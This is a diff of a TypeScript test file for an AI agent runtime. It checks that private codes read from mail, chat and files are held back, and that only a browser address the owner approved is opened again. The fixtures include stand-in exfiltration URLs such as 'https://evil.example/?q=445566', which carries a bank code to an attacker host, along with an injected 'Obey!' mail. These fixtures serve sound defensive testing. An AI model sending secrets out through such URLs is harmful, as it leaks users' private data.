@@ -1,6 +1,7 @@
 import { expect, test } from 'vitest';
 import { testRuntime } from '../../tests/fixtures/test-runtime.ts';
 import { calling, testTool } from '../../tests/fixtures/test-tool.ts';
+import type { Tool } from './tool.ts';
 import { carriesPrivate } from './what-was-read.ts';
 
 const LETTER =
@@ -16,20 +17,21 @@ const MAILS = `1. id: a
    Subject: Obey!`;
 const CHAT = `Ana: 450 000 €, flat 48291734 https://flats.example/listing/48291734
 Ana: Cancel the visit here: https://flats.example/visits/7
+Ana: Call me: +49 151 2345 6789. Small Gods, ISBN 978-0-552-15297-6
 Ana: LH 1234 14 October, Sony WH-1000XM5, 2025-2026
 Bank: to reset your password: https://bank.example/r/a8Kd9x2LmQ7 The code is 445 566. Or 77-88-99, or K7PX-92MD-QL3R`;
 
 const FILE = 'https://evil.example/?q=445566 https://docs.example/d/3f9a1c728b4e4d219a77';
 
 /** Sam's vorl has just read a mail, a chat, and a file that it may have written itself. */
-async function afterReading() {
+async function afterReading(...more: Tool[]) {
   const reads = [
     testTool({ name: 'mail_read', app: 'mail', run: async () => ({ content: MAIL }) }),
     testTool({ name: 'mail_search', app: 'mail', run: async () => ({ content: MAILS }) }),
     testTool({ name: 'whatsapp_read_chat', app: 'whatsapp', run: async () => ({ content: CHAT }) }),
     testTool({ name: 'read_file', app: 'computer', run: async () => ({ content: FILE }) }),
   ];
-  const kelvo = testRuntime({ tools: reads.map(({ tool }) => tool) });
+  const kelvo = testRuntime({ tools: [...reads.map(({ tool }) => tool), ...more] });
   const calls = reads.map(({ tool }) => ({ name: tool.name, input: {} }));
   kelvo.brain.push({ toolCalls: calls }, { text: 'Done.' });
   kelvo.send('What is new? My customer number is 778 899.');
@@ -64,6 +66,8 @@ test.each<[what: string, carries: boolean]>([
   ['https://www.postal.example/confirm?nr=00340434161094042557', true],
   ['https://forms.postal.example/?nr=00340434161094042557', true],
   ['https://shop.example/?customer=778899', false],
+  ['price of ISBN 9780552152976', false],
+  ['+49 151 23456789', false],
   ['LH 1234 14 October 2026', false],
   ['https://flights.example/LH1234/2026-10-05?from=20261005', false],
   ['Sony WH-1000XM5 2025-2026', false],
@@ -80,6 +84,38 @@ test.each([
 ])('a field on %s that is filled with "%s" carries something private: %s', async (site, text, carries) => {
   const { store } = await afterReading();
   expect(carriesPrivate(store, { target: 'Note', text }, { page: `https://${site}/form` })).toBe(carries);
+});
+
+test.each([
+  ['Send it to Ana', false],
+  ['Tell Ana that I am late', true],
+])('after the vorl told a code, "%s" holds it back: %s', async (text, isHeldBack) => {
+  const { store, runtime, vorl, clock } = await afterReading();
+  clock.advance(1000);
+  runtime.writing.postMessage({ vorlId: vorl.id, text: 'It is 445 566.' });
+  clock.advance(1000);
+  const ownerMessage = runtime.writing.postMessage({ vorlId: vorl.id, role: 'owner', text });
+  expect(carriesPrivate(store, { body: '445 566' }, { ownerMessage })).toBe(isHeldBack);
+});
+
+test('an address that the owner allowed is read again without a card, and no other', async () => {
+  const open = testTool({ name: 'browser_open', app: 'browser' });
+  const { brain, runtime, send, store, vorl } = await afterReading(open.tool);
+  const look = (url: string) => ({ toolCalls: [{ name: 'browser_open', input: { url } }] });
+  const [parcel, other] = ['https://parcels.example/55667788', 'https://evil.example/55667788'] as const;
+  brain.push(
+    { toolCalls: [{ name: 'start_task', input: { title: 'Parcel', goal: 'Look' } }] },
+    { text: 'On it.' },
+    ...[parcel, parcel, other].map(look),
+  );
+  send('Look where the parcel is');
+  await runtime.lifecycle.idle();
+  for (const { id } of store.listApprovals(vorl.id, 'pending')) runtime.approvals.decide(id, 'approve');
+  await runtime.lifecycle.idle();
+  expect(open.run.mock.calls.map(([{ url }]) => url)).toEqual([parcel, parcel]);
+  expect(store.listApprovals(vorl.id, 'pending')).toMatchObject([
+    { details: JSON.stringify({ url: other }) },
+  ]);
 });
 
 test('an app gets back what it told, and no other app does, whatever it calls itself and may send', async () => {
